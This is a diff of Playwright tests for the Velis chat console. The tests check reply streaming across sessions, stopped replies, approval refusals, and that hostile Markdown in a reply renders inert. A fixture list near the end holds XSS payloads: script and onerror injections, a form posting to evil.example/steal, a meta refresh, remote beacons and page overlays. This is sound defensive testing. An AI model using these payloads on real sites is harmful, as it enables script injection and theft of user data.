@@ -14,6 +14,7 @@ test.beforeEach(async ({ page, signIn }) => {
 const field = (scope: Page | Locator) => scope.getByLabel('Message to Velis');
 const rail = (page: Page) => page.getByTestId('session-rail');
 const lastReply = (scope: Page | Locator) => scope.getByTestId('assistant-message').last();
+const replyText = (scope: Page | Locator) => lastReply(scope).getByTestId('reply-text');
 
 async function send(scope: Page | Locator, text: string) {
   await field(scope).fill(text);
@@ -40,7 +41,7 @@ test('a new conversation is named by the server, listed in the rail, and deleted
   ]);
   await send(page, 'greet the operator');
   await expect(page.getByTestId('user-message')).toHaveText('greet the operator');
-  await expect(lastReply(page)).toHaveText('Hello operator.');
+  await expect(replyText(page)).toHaveText('Hello operator.');
 
   const item = rail(page).getByRole('listitem').filter({ hasText: 'greet the operator' });
   await expect(item.getByRole('button').first()).toHaveAttribute('aria-current', 'true');
@@ -59,11 +60,14 @@ test('a new conversation is named by the server, listed in the rail, and deleted
   await expect(page.getByRole('heading', { name: 'Velis' })).toBeVisible();
 });
 
-test('a reply keeps streaming into its own session while another one is open', async ({ page, sim }) => {
+test('a reply keeps streaming into its own session while another one is open, and shows again, one reply, on the way back', async ({
+  page,
+  sim,
+}) => {
   await page.goto(`${sim.url}/#/chat`);
   await script(sim, [
     { type: 'text_delta', data: 'Started. ' },
-    { type: 'text_delta', data: 'Finished the long task.', delay_ms: 1_500 },
+    { type: 'text_delta', data: 'Finished the long task.', delay_ms: 4_000 },
   ]);
   await send(page, 'a long task');
   await expect(lastReply(page)).toContainText('Started.');
@@ -78,7 +82,13 @@ test('a reply keeps streaming into its own session while another one is open', a
   await rail(page)
     .getByRole('button', { name: /a long task/ })
     .click();
-  await expect(lastReply(page)).toHaveText('Started. Finished the long task.', { timeout: 10_000 });
+  // The stream is shown again: one reply, still growing, and the field waits for it.
+  await expect(lastReply(page)).toHaveAttribute('aria-busy', 'true');
+  await expect(page.getByTestId('assistant-message')).toHaveCount(1);
+  await expect(field(page)).toBeDisabled();
+  await expect(replyText(page)).toHaveText('Started. Finished the long task.', { timeout: 10_000 });
+  await expect(page.getByTestId('assistant-message')).toHaveCount(1);
+  await expect(field(page)).toBeEnabled();
   await rail(page)
     .getByRole('button', { name: /Restart nginx/ })
     .click();
@@ -86,7 +96,7 @@ test('a reply keeps streaming into its own session while another one is open', a
   await expect(elsewhere).not.toContainText('Finished the long task.');
 });
 
-test('Stop keeps the partial reply and shows why; polls never overwrite a reply being streamed', async ({
+test('Stop keeps the partial reply, marked, through the next polls; no poll goes out while a reply streams', async ({
   page,
   sim,
 }) => {
@@ -109,21 +119,31 @@ test('Stop keeps the partial reply and shows why; polls never overwrite a reply 
   await sim.control('requests/clear');
   await send(page, 'a slow one');
   const reply = lastReply(page);
-  await expect(reply).toHaveText('Partial answer');
+  await expect(replyText(page)).toHaveText('Partial answer');
   await expect(reply).toHaveAttribute('aria-busy', 'true');
-  await expect(page.getByTestId('messages')).toHaveAttribute('aria-live', 'polite');
+  await expect(page.getByRole('log', { name: 'Conversation with Velis' })).toHaveAttribute(
+    'aria-live',
+    'polite',
+  );
   await expect(field(page)).toBeDisabled();
 
   for (let tick = 0; tick < 3; tick++) await page.clock.fastForward(3_500);
-  await expect(reply).toHaveText('Partial answer');
+  await expect(replyText(page)).toHaveText('Partial answer');
   expect((await requests(sim)).filter((r) => r.path === sessionPath)).toEqual([]);
 
   await page.getByRole('button', { name: 'Stop' }).click();
-  await expect(page.getByTestId('chat-error')).toContainText(/abort/i);
-  await expect(reply).toHaveText('Partial answer');
+  await expect(reply.getByTestId('reply-stopped')).toBeVisible();
   await expect(reply).toHaveAttribute('aria-busy', 'false');
   await expect(field(page)).toBeEnabled();
-  await expect(page.getByRole('button', { name: 'Send' })).toBeDisabled();
+  await expect(page.getByRole('button', { name: 'Send', exact: true })).toBeDisabled();
+  await expect(page.getByTestId('chat-error')).toHaveCount(0);
+  // The session is polled again, and what the server stored does not replace the stopped reply.
+  for (let tick = 0; tick < 3; tick++) await page.clock.fastForward(3_500);
+  await expect
+    .poll(async () => (await requests(sim)).filter((r) => r.path === sessionPath).length)
+    .toBeGreaterThan(0);
+  await expect(replyText(page)).toHaveText('Partial answer');
+  await expect(reply.getByTestId('reply-stopped')).toBeVisible();
 });
 
 test.describe('at a human pace', () => {
@@ -189,8 +209,21 @@ test('a decision made elsewhere flips a waiting card; a refused deny can be retr
   await sim.control('fault', { path: '/api/v1/approvals/*', method: 'POST', status: 409, times: 1 });
   await sim.control('requests/clear');
   await second.getByRole('button', { name: 'Deny' }).click();
-  await expect(second).toContainText('Execution failed');
+  await expect(second.getByTestId('refusal')).toHaveText('Refused by the server: injected fault');
+  await expect(second).not.toContainText('Execution failed');
   await expect(page.getByText('Decision failed')).toBeVisible();
+  // The session is polled again; the card keeps the refusal and its reason.
+  await expect
+    .poll(
+      async () =>
+        (await requests(sim)).filter((r) => r.method === 'GET' && /^\/agent\/sessions\/[^/]+$/.test(r.path))
+          .length,
+      {
+        timeout: 10_000,
+      },
+    )
+    .toBeGreaterThan(0);
+  await expect(second.getByTestId('refusal')).toHaveText('Refused by the server: injected fault');
   await second.getByRole('button', { name: 'Retry' }).click();
   await expect(second).toHaveText('Denied.');
   const decisions = (await requests(sim)).filter((r) => r.path.endsWith('/decision'));
@@ -256,7 +289,8 @@ test('the drawer holds the same conversation; New task opens an empty one', asyn
   await expect(page.getByTestId('user-message')).toHaveCount(0);
 });
 
-// Every piece sets window.__pwned or leaves the page if it ever runs.
+// Every piece sets window.__pwned, leaves the page, loads from evil.example or lays itself over
+// the console if it ever takes effect.
 const hostile: Array<[string, string]> = [
   ['a script element', '<script>window.__pwned = "script"</script>'],
   ['an event handler', '<img src="x" onerror="window.__pwned = \'img\'">'],
@@ -272,17 +306,39 @@ const hostile: Array<[string, string]> = [
     'SVG with a script',
     '<svg><script>window.__pwned=1</script><circle r="4" onload="window.__pwned=1"/></svg>',
   ],
+  ['an empty SVG box', '<svg width="300" height="150"></svg>'],
+  ['a remote image (a tracking pixel)', '![pixel](https://evil.example/pixel.gif)'],
+  ['a remote image in HTML', '<img src="https://evil.example/beacon.png" alt="beacon">'],
   [
     'a form',
     '<form action="https://evil.example/steal"><input name="q" value="x"><button>Submit form</button></form>',
   ],
+  [
+    'form controls',
+    '<input type="text" value="typed"> <select><option>one</option></select> <textarea>t</textarea>',
+  ],
   ['a style element', '<style>body { display: none !important; }</style>'],
-  ['a style that covers the page', '<p style="position:fixed;inset:0;z-index:9999;background:red">cover</p>'],
+  [
+    'a style overlay with a link',
+    '<p style="position:fixed;inset:0;z-index:9999;background:red"><a href="https://evil.example/">cover</a></p>',
+  ],
+  [
+    'the console’s own classes as an overlay',
+    '<div class="fixed inset-0 z-50 bg-destructive">class cover</div>',
+  ],
   ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
   ['object and embed', '<object data="https://evil.example/x"></object><embed src="https://evil.example/x">'],
+  [
+    'media from elsewhere',
+    '<video src="https://evil.example/v.mp4" autoplay></video><audio src="https://evil.example/a.mp3"></audio>',
+  ],
 ];
 
-test('hostile Markdown in a reply renders inert', async ({ page, sim }) => {
+test('hostile Markdown in a reply renders none of its pieces', async ({ page, sim }) => {
+  const outside: string[] = [];
+  page.on('request', (request) => {
+    if (new URL(request.url()).hostname === 'evil.example') outside.push(request.url());
+  });
   await page.goto(`${sim.url}/#/chat`);
   const text = hostile.map(([name, piece]) => `**${name}**\n\n${piece}\n\n`).join('') + 'The end.';
   // In small pieces, as a streamed reply arrives.
@@ -294,46 +350,93 @@ test('hostile Markdown in a reply renders inert', async ({ page, sim }) => {
 
   const inspect = () =>
     reply.evaluate((root) => {
-      const elements = Array.from(root.querySelectorAll('*'));
+      const text = root.querySelector('[data-testid="reply-text"] .markdown')!;
+      const elements = Array.from(text.querySelectorAll('*'));
       return {
+        // An image from the server's own origin may show; none from anywhere else.
+        remoteImages: Array.from(text.querySelectorAll('img')).filter(
+          (img) => new URL(img.getAttribute('src') ?? '', location.href).origin !== location.origin,
+        ).length,
         banned: elements
           .map((e) => e.tagName.toLowerCase())
           .filter((t) =>
-            ['script', 'iframe', 'style', 'form', 'meta', 'object', 'embed', 'link', 'base'].includes(t),
+            [
+              'script',
+              'iframe',
+              'style',
+              'form',
+              'meta',
+              'object',
+              'embed',
+              'link',
+              'base',
+              'svg',
+              'input',
+              'select',
+              'textarea',
+              'video',
+              'audio',
+            ].includes(t),
           ),
+        // The code blocks' copy buttons are the page's own.
+        buttons: text.querySelectorAll('button:not([data-copy-code])').length,
+        styled: elements.filter(
+          (e) =>
+            e.hasAttribute('style') ||
+            (e.hasAttribute('class') &&
+              !/^(code-block|code-copy|table-block)$/.test(e.getAttribute('class')!)),
+        ).length,
         handlers: elements.flatMap((e) => e.getAttributeNames().filter((n) => n.startsWith('on'))),
         urls: elements.flatMap((e) =>
           ['href', 'src', 'action', 'formaction', 'xlink:href']
             .map((n) => e.getAttribute(n) ?? '')
             .filter((v) => /^\s*(javascript|data|vbscript):/i.test(v)),
         ),
-        links: Array.from(root.querySelectorAll('a[href]')).map((a) => [
+        links: Array.from(text.querySelectorAll('a[href]')).map((a) => [
           a.getAttribute('target'),
           a.getAttribute('rel'),
         ]),
         pwned: (window as unknown as { __pwned?: unknown }).__pwned ?? null,
         bodyShown: getComputedStyle(document.body).display !== 'none',
+        // Whatever it draws stays inside the reply.
+        inside: elements.every((e) => {
+          const box = e.getBoundingClientRect();
+          const outer = text.getBoundingClientRect();
+          return box.width === 0 || (box.left >= outer.left - 1 && box.right <= outer.right + 1);
+        }),
       };
     });
   const expectInert = async () => {
     const found = await inspect();
-    expect(found).toMatchObject({ banned: [], handlers: [], urls: [], pwned: null, bodyShown: true });
+    expect(found).toMatchObject({
+      remoteImages: 0,
+      banned: [],
+      buttons: 0,
+      styled: 0,
+      handlers: [],
+      urls: [],
+      pwned: null,
+      bodyShown: true,
+      inside: true,
+    });
     for (const link of found.links) expect(link).toEqual(['_blank', 'noopener noreferrer']);
+    // A remote image shows as a link to it, never loaded.
+    await expect(reply.getByRole('link', { name: '[pixel]' })).toHaveAttribute(
+      'href',
+      'https://evil.example/pixel.gif',
+    );
+    expect(outside).toEqual([]);
   };
   await expectInert();
 
-  // Nothing in it can take the console away, and what it draws stays inside the reply.
-  await reply.getByRole('button', { name: 'Submit form' }).evaluate((button: HTMLElement) => button.click());
+  // Nothing in it can take the console away, and nothing lies over the console's own controls.
   await reply.getByText('js link').evaluate((link: HTMLElement) => link.click());
-  await expect(page).toHaveURL(/#\/chat$/);
+  await expect(page).toHaveURL(/#\/chat\/[^/]+$/);
   await page.getByRole('button', { name: 'New task' }).click({ trial: true });
   await field(page).click({ trial: true });
 
   // The stored reply, read back when the session is opened again, is just as inert.
   await page.reload();
-  await rail(page)
-    .getByRole('button', { name: /show me something hostile/ })
-    .click();
   await expect(lastReply(page)).toContainText('The end.');
   await expectInert();
 });
